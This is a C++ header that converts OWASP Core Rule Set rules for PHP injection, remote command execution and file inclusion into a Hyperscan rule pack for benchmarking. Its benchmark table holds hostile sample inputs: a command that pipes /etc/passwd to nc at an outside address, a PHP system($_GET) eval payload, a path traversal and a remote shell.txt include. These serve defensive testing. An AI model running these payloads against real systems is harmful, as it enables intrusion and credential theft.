// Turns the PHP-injection, remote command execution and file inclusion rules of the OWASP
// Core Rule Set (the rule files as Debian's modsecurity-crs package installs them) into a
// rule pack source whose pd database holds their regular expressions and phrase lists.
//
// Each converted rule becomes one condition bit and one candidate per hooked function of its
// kind. A regular expression that Hyperscan takes as it is goes into the databases as it is;
// one it cannot take exactly is scanned in prefilter mode and confirmed by PCRE. Phrase lists
// (@pm, @pmFromFile) become caseless literal patterns sharing the rule's bit. What the Core
// Rule Set does around its operators (transformations, chained rules, anomaly scoring) is not
// converted: the pack is for measuring the scan path on real expressions, not for blocking.
#pragma once

#include <yaml-cpp/yaml.h>

#include <string>
#include <vector>

namespace crs {

// Where Debian installs the rule files.
constexpr const char *kDefaultRulesDir = "/usr/share/modsecurity-crs/rules";

struct Conversion {
    YAML::Node source;          // the pack source (functions: and pd_database:)
    int rules = 0;              // rules converted
    int patterns = 0;           // Hyperscan patterns written, phrases included
    int exact = 0;              // regular expressions scanned as they are
    int prefiltered = 0;        // regular expressions scanned in prefilter mode, confirmed by PCRE
    int phrases = 0;            // literal phrases
    std::vector<std::string> skipped;  // one line per rule or expression left out, with the reason
    std::vector<std::string> chained;  // ids of rules converted without their chained conditions
};

// Converts the rule files in rules_dir. False (with a reason in *error) when the rule files
// are not there or none of them holds a rule that could be converted.
bool convert(const std::string &rules_dir, Conversion &out, std::string *error);

// The calls the benchmarks make on the converted pack: a label, the hooked function and its
// parameters.
struct BenchCall {
    const char *name;
    const char *function;
    std::vector<std::string> params;
};
inline const BenchCall kBenchCalls[] = {
    {"system, ordinary",
     "system",
     {"convert /var/www/site/wp-content/uploads/2026/12/photo.png -resize 200x200 /tmp/t.png"}},
    {"system, attack", "system", {"ping -c 1 127.0.0.1; cat /etc/passwd | nc 198.51.100.7 4444"}},
    {"eval, ordinary", "eval", {"return array('title' => 'Hello world', 'count' => 3);"}},
    {"eval, attack", "eval", {"@system($_GET['c']); echo base64_decode('cGhwaW5mbygpOw==');"}},
    {"include, ordinary", "include", {"/var/www/site/wp-content/themes/twentytwentysix/functions.php"}},
    {"include, attack", "include", {"../../../../../../etc/passwd"}},
    {"include, remote", "include", {"http://198.51.100.7/shell.txt?"}},
};
constexpr int kBenchCallCount = sizeof kBenchCalls / sizeof kBenchCalls[0];

}  // namespace crs
